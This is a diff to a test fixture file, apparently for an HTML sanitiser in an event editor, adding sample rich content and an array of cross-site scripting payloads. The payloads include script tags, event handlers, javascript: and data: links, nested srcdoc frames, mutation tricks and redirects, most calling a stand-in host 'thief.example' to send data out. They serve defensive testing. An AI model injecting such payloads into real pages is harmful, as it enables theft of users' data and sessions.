@@ -1,5 +1,3 @@
-import { samplePicture } from './samplePicture';
-
 const picture = 'https://pictures.example/harbour.png';
 
 /** As an organiser writes it in an editor, with the marks that editors leave. */
@@ -29,6 +27,35 @@ export const table = `<p>Rooms and their seats:</p>
 <tr><td>Library</td><td>2</td><td>60</td><td>1</td><td>Quiet &lt; 40 dB</td></tr></tbody></table>
 <p>Doors open fifteen minutes early.</p>`;
 
-export const attacks = `<p>Harmless words</p>`;
+/** A picture of the event's content, a player, and everything else that has a rule of its own. */
+export const mixed = `<h1>Harbour tour</h1><h2>Tonight</h2><p>The boat leaves at <b>eight</b>.</p>
+<p style="text-align: center"><img src="image://id/harbour" width="120" height="75" alt="Harbour"></p>
+<ol><li>Show your badge</li><li>Choose<ul><li>a seat inside</li><li>a seat on deck</li></ul></li></ol>
+<p>10<sup>3</sup> litres of H<sub>2</sub>O</p>
+<table><tr><td>Deck</td><td>40 seats</td></tr></table>
+<iframe src="https://player.example/harbour" width="320" height="180" title="Film"></iframe>`;
 
-export const photo = samplePicture('#26547c', '#ffd166').uri;
+const steal = `fetch('https://thief.example/?'+top.localStorage.length);top.stolen=1`;
+const page = `<script>${steal};top.location='https://thief.example/top'</script>`;
+const asText = (html: string) => html.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
+
+/** What a hostile author might try; none of it may run, load or open anything. */
+export const attacks = [
+  `<p>Harmless words</p>`,
+  page,
+  `<img src="x:y" onerror="${steal}"><body onload="${steal}"><p onmouseover="${steal}">over</p>`,
+  `<a href="javascript:${steal}">script link</a> <a href="java&#9;script:${steal}">hidden link</a>`,
+  `<a href="data:text/html,${asText(page)}">data link</a>`,
+  `<iframe src="javascript:${steal}"></iframe><iframe src="data:text/html,${asText(page)}"></iframe>`,
+  `<iframe srcdoc="${asText(page)}"></iframe><iframe srcdoc="${asText(`<iframe srcdoc="${asText(page)}">`)}"></iframe>`,
+  `<svg onload="${steal}"><script>${steal}</script><animate onbegin="${steal}" attributeName="x"/></svg>`,
+  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${steal}&gt;">`,
+  `<style>@import 'https://thief.example/style'; body { background: url(https://thief.example/css) }</style>`,
+  `<template><img src="x:y" onerror="${steal}"></template><noscript><p title="</noscript><img src=x:y onerror='${steal}'>">`,
+  `<base href="https://thief.example/"><link rel="stylesheet" href="https://thief.example/link">`,
+  `<meta http-equiv="refresh" content="0;url=https://thief.example/refresh">`,
+  `<form id="f" action="https://thief.example/form"><input autofocus onfocus="${steal}"><button>send</button></form>`,
+  `<table><tr><td background="https://thief.example/cell">cell<script>${steal}</script></td></tr></table>`,
+  `<details open ontoggle="${steal}"><summary>more</summary></details><video src="x:y" onerror="${steal}"></video>`,
+  `<object data="data:text/html,${asText(page)}"></object><embed src="javascript:${steal}">`,
+];
